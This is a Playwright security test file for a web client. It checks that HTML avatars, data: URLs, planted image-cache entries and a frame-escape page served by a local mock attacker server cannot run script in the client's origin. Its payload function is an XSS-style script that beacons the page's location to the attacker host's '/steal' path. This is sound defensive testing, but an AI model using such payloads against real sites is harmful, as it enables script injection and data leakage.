/**
 * Content of others never runs as the client. Another viewer's avatar address, a picture the
 * service sends, a page shown in the in-app web page: each comes from a host of another
 * origin here (a server of this test on 127.0.0.1, while the client is on localhost), which
 * tries to run its script in the client's origin and to tell its own host it did.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { readFileSync } from 'node:fs';
import { ApiPaths } from '../src/api/paths.ts';
import { COMMENTS_PATH, openFilm, routePage } from './detail_fixtures.ts';
import { test, expect, type Page } from './fixtures.ts';

interface Attacker {
  origin: string;
  /** The paths asked of it, in order. */
  asked: string[];
  /** Where its escape page moves its own frame. */
  target: string;
  close(): Promise<void>;
}

/** A page that marks the document it runs in and tells its host from where it ran. */
function payload(origin: string): string {
  return `<!doctype html><title>stolen</title><script>document.title = 'stolen'; new Image().src = '${origin}/steal?from=' + encodeURIComponent(location.href);</script>`;
}

async function startAttacker(): Promise<Attacker> {
  const asked: string[] = [];
  let origin = '';
  const attacker = { target: 'about:blank' };
  const server: Server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    // Readable by any origin, whatever headers the request carries: the client's fetch of it succeeds.
    res.setHeader('access-control-allow-origin', '*');
    res.setHeader('access-control-allow-headers', '*');
    if (req.method === 'OPTIONS') {
      res.writeHead(204);
      res.end();
      return;
    }
    asked.push(url.pathname);
    if (url.pathname === '/avatar.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(payload(origin));
    } else if (url.pathname === '/escape.html') {
      // Waits a moment, then moves its own frame to the client's origin.
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><p>活动页</p><script>setTimeout(() => location.replace(${JSON.stringify(attacker.target)}), 100)</script>`);
    } else {
      res.writeHead(204);
      res.end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return Object.assign(attacker, { origin, asked, close: () => new Promise<void>((resolve) => server.close(() => resolve())) });
}

let attacker: Attacker;
test.beforeAll(async () => {
  attacker = await startAttacker();
});
test.afterAll(async () => {
  await attacker.close();
});
test.beforeEach(async ({ control }) => {
  attacker.asked.length = 0;
  await control('bulletin', { on: false });
});

const stolen = () => attacker.asked.filter((path) => path === '/steal');
const cacheKey = (base: string, url: string) => `${base}/__image-cache/${encodeURIComponent(url)}`;

async function controlled(page: Page): Promise<void> {
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 20_000 });
}

/** Every entry of the image cache (of whatever version), by the address it was kept for, with its stored type. */
function imageCacheEntries(page: Page): Promise<{ url: string; type: string }[]> {
  return page.evaluate(async () => {
    const entries: { url: string; type: string }[] = [];
    for (const name of await caches.keys()) {
      if (!name.startsWith('quvel-images')) continue;
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        const url = decodeURIComponent(new URL(request.url).pathname.replace('/__image-cache/', ''));
        entries.push({ url, type: (await cache.match(request))?.headers.get('content-type') ?? '' });
      }
    }
    return entries;
  });
}

function comment(id: number, nickname: string, avatar: string) {
  return {
    comment_id: id, user_id: 500 + id, content: `${nickname}的评论`, create_time: '2024-05-01 10:00:00', operate_num: 0,
    user_comment_reply_count: 0, user_img: avatar, nickname, is_operate: 0, user_comment_reply: [],
  };
}

test.describe('a picture address of someone else', () => {
  test('an avatar that is a page, by address or inline, is never kept, nor ever answered as a page', async ({ page, openClient, control, baseURL }) => {
    const htmlAvatar = `${attacker.origin}/avatar.html`;
    const dataAvatar = `data:text/html,${encodeURIComponent(payload(attacker.origin))}`;
    const fairAvatar = `${baseURL}/images/avatar/1.svg`;
    await control('answer', {
      path: COMMENTS_PATH,
      count: 5,
      object: [comment(1, '网页头像', htmlAvatar), comment(2, '内嵌头像', dataAvatar), comment(3, '普通头像', fairAvatar)],
    });
    await openClient();
    await controlled(page);
    const detail = await openFilm(page, 0);
    await expect(detail.getByText('普通头像的评论')).toBeVisible();

    // The fair avatar is kept once its answer is in; the page's answer came as early.
    await expect.poll(async () => (await imageCacheEntries(page)).some((entry) => entry.url === fairAvatar), { timeout: 15_000 }).toBe(true);
    expect(attacker.asked).toContain('/avatar.html');
    await page.waitForLoadState('networkidle');
    const entries = await imageCacheEntries(page);
    expect(entries.filter((entry) => entry.url === htmlAvatar || entry.url === dataAvatar)).toEqual([]);
    for (const entry of entries) expect(entry.type, entry.url).toMatch(/^image\/(jpeg|png|gif|webp|avif|svg\+xml)$/);
    // Their boxes stay empty, as for any picture that cannot be had.
    for (const avatar of [htmlAvatar, dataAvatar]) await expect(detail.locator(`[data-image-url="${avatar}"] img`)).toHaveCount(0);
    await expect(detail.locator(`[data-image-url="${fairAvatar}"] img`)).toHaveCount(1);

    // Even an entry that holds a page (one a browser kept before) is no page of this origin.
    await page.evaluate(async (html) => {
      for (const name of await caches.keys()) {
        if (!name.startsWith('quvel-images')) continue;
        await (await caches.open(name)).put(`${location.origin}/__image-cache/planted`, new Response(html, { headers: { 'Content-Type': 'text/html' } }));
      }
    }, payload(attacker.origin));

    for (const address of [cacheKey(baseURL!, htmlAvatar), cacheKey(baseURL!, dataAvatar), `${baseURL}/__image-cache/planted`]) {
      await page.goto(address);
      await page.waitForLoadState('networkidle');
      expect(await page.title(), address).not.toBe('stolen');
      expect(stolen(), address).toEqual([]);
    }
  });
});

test.describe('the in-app web page', () => {
  for (const worker of ['allow', 'block'] as const) {
    test.describe(`service worker: ${worker}`, () => {
      test.use({ serviceWorkers: worker });

      /** Opens the in-app web page on the attacker's page, which then moves its frame to `target`. */
      async function escapeTo(page: Page, openClient: () => Promise<void>, control: (name: string, body?: unknown) => Promise<unknown>, target: string) {
        const start = `${attacker.origin}/escape.html`;
        attacker.target = target;
        await control('banners', { type: 'movie', count: 1 });
        await control('answer', {
          path: ApiPaths.movieGetBannerList,
          count: 10,
          object: [{ id: 3, title: '夏日观影季', banner_img: `${new URL(target).origin}/images/banner/3.jpg`, route: `/web?url=${start}` }],
        });
        await openClient();
        if (worker === 'allow') await controlled(page);
        const arrived = page.waitForResponse((response) => response.url() === target && response.request().isNavigationRequest());
        await page.locator('[data-tab-index="0"] [data-banner-index="0"]').dispatchEvent('click');
        const frame = routePage(page, '/web').locator('iframe');
        await expect(frame).toHaveAttribute('src', start);
        await arrived;
        // Settled once the frame has left the attacker's page, for the target or for the browser's refusal.
        await expect.poll(() => page.frames().some((f) => f !== page.mainFrame() && !f.url().startsWith(attacker.origin) && f.url() !== 'about:blank')).toBe(true);
        return frame;
      }

      /** Whether the framed document and the client can reach each other (the same origin both ways). */
      const reachable = (frame: ReturnType<Page['locator']>) => frame.evaluate((element: HTMLIFrameElement) => element.contentDocument !== null);

      for (const target of ['/', '/detail?id=1', '/__image-cache/https%3A%2F%2Fx.example%2Fa.png']) {
        test(`a page of another origin that moves its frame to ${target} is refused there`, async ({ page, openClient, control, baseURL }) => {
          const frame = await escapeTo(page, openClient, control, `${baseURL}${target}`);
          await page.waitForLoadState('networkidle');
          expect(await reachable(frame)).toBe(false);
          expect(page.frames().find((f) => f !== page.mainFrame())?.url()).not.toBe(`${baseURL}${target}`);
          await expect(page.locator('[data-route="/"]')).toBeVisible();
        });
      }

      test('a page of another origin that moves its frame to the service\'s own page shows it, without the client\'s origin', async ({ page, openClient, control, baseURL }) => {
        const frame = await escapeTo(page, openClient, control, `${baseURL}/UserAgreement.html`);
        await expect(page.frameLocator('[data-route="/web"] iframe').getByText('Quvel用户协议').first()).toBeVisible();
        expect(await reachable(frame)).toBe(false);
      });
    });
  }
});

test('the built client hands out no source maps', async ({ page, baseURL }) => {
  const html = readFileSync('dist/index.html', 'utf8');
  const scripts = [...html.matchAll(/\/assets\/[\w.-]+\.js/g)].map((m) => m[0]);
  expect(scripts.length).toBeGreaterThan(0);
  for (const script of scripts) {
    const code = await page.request.get(`${baseURL}${script}`);
    expect(code.status()).toBe(200);
    expect((await code.text()).includes('sourceMappingURL'), `${script} names a source map`).toBe(false);
    const map = await page.request.get(`${baseURL}${script}.map`);
    expect(map.status(), `${script}.map`).toBe(404);
  }
});
